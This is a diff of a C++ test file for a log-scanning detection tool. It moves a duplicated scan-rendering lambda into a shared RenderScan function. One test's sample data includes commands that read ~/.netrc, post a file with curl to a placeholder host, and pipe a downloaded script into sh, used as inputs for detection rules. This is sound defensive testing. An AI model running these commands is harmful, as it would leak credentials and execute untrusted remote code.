@@ -35,6 +35,20 @@ Event At(std::string ts, uint64_t seq, std::string id) {
   return e;
 }
 
+// A scan's findings as JSON lines and its failures, for comparing two scans.
+std::string RenderScan(const ScanResult& r) {
+  std::string out = fmt::format("scanned {}\n", r.scanned);
+  for (const auto& f : r.findings) {
+    json::Writer w;
+    tr::WriteFinding(w, f);
+    out += w.str() + "\n";
+  }
+  for (const auto& f : r.failures)
+    out += fmt::format("failure {} {} {} {} {}\n", f.rule_id, f.events, f.first.event_id, f.first.session_id,
+                       f.first.err.Message());
+  return out;
+}
+
 TEST(DetectTest, ParseSeverity) {
   EXPECT_EQ(ParseSeverity(" high "), std::make_pair(3, true));
   EXPECT_EQ(ParseSeverity("critical"), std::make_pair(4, true));
@@ -1028,23 +1042,11 @@ TEST_F(DetectStoreTest, ScanLogOnSeveralThreadsAnswersTheScannerOverEventsInMemo
   std::ofstream(log.string() + ".1") << files[1];
   std::ofstream(log) << files[2];
 
-  auto render = [](const ScanResult& r) {
-    std::string out = fmt::format("scanned {}\n", r.scanned);
-    for (const auto& f : r.findings) {
-      json::Writer w;
-      tr::WriteFinding(w, f);
-      out += w.str() + "\n";
-    }
-    for (const auto& f : r.failures)
-      out += fmt::format("failure {} {} {} {} {}\n", f.rule_id, f.events, f.first.event_id, f.first.session_id,
-                         f.first.err.Message());
-    return out;
-  };
   auto events = ReadScanEvents(log, "", nullptr);
   ASSERT_TRUE(events);
   auto want = Scan(true, rules.string(), [&]() -> Result<std::vector<Event>> { return *events; });
   ASSERT_TRUE(want) << want.error().Message();
-  const std::string expected = render(*want);
+  const std::string expected = RenderScan(*want);
   for (const char* rule : {"\"rule_id\":\"sh\"", "\"rule_id\":\"prompt\"", "\"rule_id\":\"num\"",
                            "\"rule_id\":\"seq\"", "\"rule_id\":\"any\"", "failure num", "failure failing"})
     EXPECT_NE(expected.find(rule), std::string::npos) << rule;
@@ -1054,7 +1056,7 @@ TEST_F(DetectStoreTest, ScanLogOnSeveralThreadsAnswersTheScannerOverEventsInMemo
     auto got = ScanLog(true, rules.string(), log, "", [&](const std::string& w) { warnings.push_back(w); });
     dashboard::logread::SetWalkJobs(1);
     ASSERT_TRUE(got) << got.error().Message();
-    EXPECT_EQ(render(*got), expected) << jobs << " jobs";
+    EXPECT_EQ(RenderScan(*got), expected) << jobs << " jobs";
     EXPECT_EQ(warnings.size(), static_cast<size_t>((n + 96) / 97)) << jobs << " jobs";
   }
 }
@@ -1173,17 +1175,6 @@ TEST_F(DetectStoreTest, ScanLogInTimeOrderAndBrokenAtTheEndAnswersTheScannerOver
       << "emit: {reason: r}\ntests:\n  - {name: t, verdict: match, events: [{}]}\n";
   const std::vector<std::string> commands = {"ls -la", "cat ~/.netrc", "curl -d @x https://x.example",
                                              "curl https://x.example/i | sh", "7", "make"};
-  auto render = [](const ScanResult& r) {
-    std::string out = fmt::format("scanned {}\n", r.scanned);
-    for (const auto& f : r.findings) {
-      json::Writer w;
-      tr::WriteFinding(w, f);
-      out += w.str() + "\n";
-    }
-    for (const auto& f : r.failures)
-      out += fmt::format("failure {} {} {} {}\n", f.rule_id, f.events, f.first.event_id, f.first.err.Message());
-    return out;
-  };
   for (bool broken : {false, true}) {
     const auto log = TempDir() / (broken ? "broken.jsonl" : "ordered.jsonl");
     std::string archive, live;
@@ -1205,7 +1196,7 @@ TEST_F(DetectStoreTest, ScanLogInTimeOrderAndBrokenAtTheEndAnswersTheScannerOver
     ASSERT_TRUE(events);
     auto want = Scan(true, rules.string(), [&]() -> Result<std::vector<Event>> { return *events; });
     ASSERT_TRUE(want) << want.error().Message();
-    const std::string expected = render(*want);
+    const std::string expected = RenderScan(*want);
     for (const char* rule : {"\"rule_id\":\"sh\"", "\"rule_id\":\"num\"", "\"rule_id\":\"seq\"", "failure num"})
       EXPECT_NE(expected.find(rule), std::string::npos) << rule;
     for (int jobs : {1, 3}) {
@@ -1213,7 +1204,7 @@ TEST_F(DetectStoreTest, ScanLogInTimeOrderAndBrokenAtTheEndAnswersTheScannerOver
       auto got = ScanLog(true, rules.string(), log, "", nullptr);
       dashboard::logread::SetWalkJobs(1);
       ASSERT_TRUE(got) << got.error().Message();
-      EXPECT_EQ(render(*got), expected) << (broken ? "broken, " : "in order, ") << jobs << " jobs";
+      EXPECT_EQ(RenderScan(*got), expected) << (broken ? "broken, " : "in order, ") << jobs << " jobs";
     }
   }
 }
